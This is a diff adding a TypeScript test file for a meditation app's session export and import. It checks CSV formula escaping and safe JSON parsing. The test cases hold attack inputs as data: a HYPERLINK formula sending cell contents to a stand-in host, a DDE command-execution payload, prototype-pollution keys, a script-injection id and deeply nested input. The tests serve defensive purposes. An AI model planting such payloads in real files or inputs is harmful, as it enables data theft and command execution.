@@ -1,0 +1,86 @@
+import { describe, expect, it } from 'vitest';
+import { parseSessionsFile, sessionsToCsv, sessionsToJson } from './session_export';
+import type { SessionRecord } from './session_record';
+
+const record = (id: string, extra: Partial<SessionRecord> = {}): SessionRecord => ({
+  v: 1,
+  id,
+  startedAt: Date.parse('2026-05-07T06:00:00Z'),
+  offsetMinutes: 120,
+  plannedSeconds: 300,
+  breathedSeconds: 300,
+  levelId: 1,
+  bellId: 0,
+  themeId: 2,
+  ending: 'finished',
+  timing: { maxTickLatenessMs: 4, caughtUpSeconds: 0, endErrorMs: -8 },
+  ...extra,
+});
+
+/** Fields of one CSV row (RFC 4180), quotes undone. */
+function fields(row: string): string[] {
+  const out: string[] = [];
+  const re = /("((?:[^"]|"")*)"|[^,]*)(,|$)/g;
+  for (const m of row.matchAll(re)) {
+    out.push(m[2] !== undefined ? m[2].replace(/""/g, '"') : (m[1] ?? ''));
+    if (m[3] === '') break;
+  }
+  return out;
+}
+
+describe('the spreadsheet export', () => {
+  // Stored records of an earlier version, or planted by another program, may carry any id.
+  it.each([
+    ['=HYPERLINK("http://evil.example/"&B2,"Open")'],
+    ['+1+cmd|" /C calc"!A0'],
+    ['-2+3'],
+    ['@SUM(A1:A9)'],
+    ['\t=1+1'],
+    ['\r=1+1'],
+  ])('never starts a field with a formula: %j', (id) => {
+    const [, row] = sessionsToCsv([record(id)]).split('\r\n');
+    expect(row?.startsWith('"\'')).toBe(true);
+    expect(fields(row ?? '')[0]).toBe(`'${id}`);
+  });
+
+  it('keeps plain ids, quotes commas and quotes, and leaves negative numbers numbers', () => {
+    const csv = sessionsToCsv([record('mh3x1-abc'), record('a,"b"')]);
+    const [header, plain, quoted] = csv.split('\r\n');
+    expect(header?.split(',')[0]).toBe('id');
+    expect(plain).toBe('mh3x1-abc,2026-05-07T08:00:00+02:00,300,300,1,0,2,finished,4,0,-8');
+    expect(fields(quoted ?? '')[0]).toBe('a,"b"');
+  });
+});
+
+describe('an imported file', () => {
+  const file = (sessions: unknown, extra: Record<string, unknown> = {}) =>
+    JSON.stringify({ app: 'zelvo', kind: 'meditation-sessions', version: 1, sessions, ...extra });
+  const deep = `${'['.repeat(200_000)}${']'.repeat(200_000)}`;
+
+  it.each([
+    {
+      label: 'a byte-order mark before our own export',
+      text: `\uFEFF${sessionsToJson([record('mh3x1-abc')], 0)}`,
+      ok: true,
+    },
+    {
+      label: '__proto__ in a record',
+      text: file([{ ...record('mh3x1-abc'), ['__proto__']: { ending: 'x' } }]),
+      ok: true,
+    },
+    { label: '__proto__ at the top', text: file([], { ['__proto__']: { app: 'zelvo' } }), ok: true },
+    { label: '200,000-deep nesting', text: deep, ok: false },
+    { label: 'deep nesting in the sessions', text: file([]).replace('[]', deep), ok: false },
+    { label: 'markup as an id', text: file([record('<script>alert(1)</script>')]), ok: false },
+    { label: 'an id with a formula', text: file([record('=1+1')]), ok: false },
+    { label: 'a newer export', text: file([], { version: 2 }), ok: false },
+    { label: 'sessions not a list', text: file({ 0: record('mh3x1-abc') }), ok: false },
+  ])('$label: $ok', async ({ text, ok }) => {
+    const parsed = await parseSessionsFile(text);
+    expect(parsed.ok).toBe(ok);
+    if (parsed.ok) {
+      for (const r of parsed.records) expect(Object.getPrototypeOf(r)).toBe(Object.prototype);
+      expect(({} as Record<string, unknown>).ending).toBeUndefined();
+    }
+  });
+});
